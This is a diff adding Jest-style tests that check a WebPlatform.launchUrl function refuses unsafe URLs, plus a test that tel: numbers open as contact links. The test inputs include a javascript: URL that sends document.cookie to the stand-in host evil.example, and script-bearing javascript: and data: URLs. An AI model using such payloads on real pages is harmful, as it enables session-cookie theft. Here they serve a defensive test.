@@ -34,4 +34,24 @@ describe('WebPlatform.launchUrl', () => {
     expect(await new WebPlatform(win).launchUrl('https://gateway.example/pay/1', { replaceApp: true })).toBe(true);
     expect(calls).toEqual(['assign https://gateway.example/pay/1']);
   });
+
+  it.each<[string, 'web' | 'contact' | undefined]>([
+    ['javascript:fetch("//evil.example/?"+document.cookie)', undefined],
+    ['javascript:alert(1)', 'contact'],
+    ['data:text/html,<script>alert(1)</script>', undefined],
+    ['tel:+982100000001', undefined],
+    ['korvel://shop.example.com/app/payment?Status=OK', 'contact'],
+  ])('never hands %s (as %s) to this tab or a new one', async (url, kind) => {
+    const { win, calls } = fakeWindow({ opener: null });
+    const options = kind === undefined ? {} : { kind };
+    expect(await new WebPlatform(win).launchUrl(url, { ...options, replaceApp: true })).toBe(false);
+    expect(await new WebPlatform(win).launchUrl(url, options)).toBe(false);
+    expect(calls).toEqual([]);
+  });
+
+  it('opens a phone number as a contact link', async () => {
+    const { win, calls } = fakeWindow({ opener: null });
+    expect(await new WebPlatform(win).launchUrl('tel:+982100000001', { kind: 'contact' })).toBe(true);
+    expect(calls).toEqual(['open tel:+982100000001 _blank']);
+  });
 });
